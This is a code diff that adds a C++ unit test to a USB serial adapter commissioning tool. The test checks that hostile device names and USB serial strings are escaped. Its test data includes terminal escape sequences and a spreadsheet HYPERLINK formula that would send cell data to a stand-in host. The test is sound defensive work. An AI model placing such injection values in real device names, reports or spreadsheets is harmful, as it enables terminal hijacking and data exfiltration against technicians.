@@ -28,6 +28,7 @@
 #include "corvaneversion.h"
 #include "filesizelimit.h"
 #include "portstate.h"
+#include "printabletext.h"
 #include "serialcomm.h"
 #include "smalldisk.h"
 #include "waituntil.h"
@@ -356,6 +357,57 @@ TEST_F(CommissionTest, WaitsForUdevThenNamesTheAdapterByIdWithItsUsbNumbers) {
   EXPECT_EQ(rows[0].byId, byId);
   EXPECT_EQ(rows[0].usbId, "0403:6001");
   EXPECT_EQ(rows[0].usbSerial, "A12345");
+}
+
+// Names and USB strings are whatever the adapter's maker, a udev rule or
+// whoever made the device put there. The technician's terminal shows them
+// with their control characters escaped and a runaway name cut; the report
+// keeps them whole, escaped, and a serial number that a spreadsheet would
+// run as a formula shows there as text.
+TEST_F(CommissionTest, HostileNamesAndUsbStringsAreShownNeverObeyed) {
+  const std::string hostile = "ttyUSB0\x1B[2J\x1B]0;owned\a";
+  const std::string formula = "=HYPERLINK(\"http://x.example/?\"&A1,\"x\")";
+  const std::string byIdName = "usb-\x1B]0;title\a_@SUM(1+1)-if00-port0";
+  const std::string longName = "ttyUSB1" + std::string(240, 'x');
+  SimProcess& first = StartTracedSim({});
+  SimProcess& second = StartTracedSim({});
+  const std::string usb = m_dir / "sys/devices/usb1/1-2";
+  m_dir.Write("sys/devices/usb1/1-2/idVendor", "0403\n");
+  m_dir.Write("sys/devices/usb1/1-2/idProduct", "6001\n");
+  m_dir.Write("sys/devices/usb1/1-2/serial", formula + "\n");
+  fs::create_directories(usb + "/1-2:1.0/tty");
+  m_dir.Link("sys/" + hostile + "/device", usb + "/1-2:1.0/tty");
+  m_dir.Link("dev/serial/by-id/" + byIdName, "../../" + hostile);
+
+  const auto run = Commission({"--count", "2", "--report", m_report});
+  ASSERT_TRUE(run->WaitUntilWatching()) << run->Err();
+  const std::string device = Plug(hostile, first);
+  ASSERT_TRUE(run->WaitForOut("\n")) << run->Out();
+  Plug(longName, second);
+  EXPECT_EQ(run->Wait(), kExitOk) << run->Err();
+
+  const std::string out = run->Out();
+  EXPECT_EQ(out.find_first_of("\x1B\a"), std::string::npos) << out;
+  const std::vector<std::string> lines = Lines(out);
+  ASSERT_EQ(lines.size(), 3u) << out;
+  EXPECT_TRUE(
+      lines[0].starts_with("ttyUSB0\\x1B[2J\\x1B]0;owned\\x07 (usb-\\x1B]0;title\\x07_"
+                           "@SUM(1+1)-if00-port0): written and verified in "))
+      << lines[0];
+  EXPECT_TRUE(lines[1].starts_with(longName.substr(0, kPrintableLimit) +
+                                   "\xE2\x80\xA6: written and verified in "))
+      << lines[1];
+
+  const std::string report = test::FileText(m_report);
+  EXPECT_EQ(report.find_first_of("\x1B\a"), std::string::npos) << report;
+  const std::vector<ReportRow> rows = ReportRows(m_report);
+  ASSERT_EQ(rows.size(), 2u);
+  EXPECT_EQ(rows[0].device, m_dir / "dev/ttyUSB0\\x1B[2J\\x1B]0;owned\\x07");
+  EXPECT_EQ(rows[0].byId, m_dir / "dev/serial/by-id/usb-\\x1B]0;title\\x07_@SUM(1+1)-if00-port0");
+  EXPECT_EQ(rows[0].usbId, "0403:6001");
+  EXPECT_EQ(rows[0].usbSerial, "'" + formula);
+  EXPECT_EQ(rows[1].device, m_dir / ("dev/" + longName)) << "kept whole in the report";
+  EXPECT_EQ(device, m_dir / ("dev/" + hostile));
 }
 
 TEST_F(CommissionTest, PulledDuringTheWriteIsAFailedRowAndWorkedAgainWhenPluggedBack) {
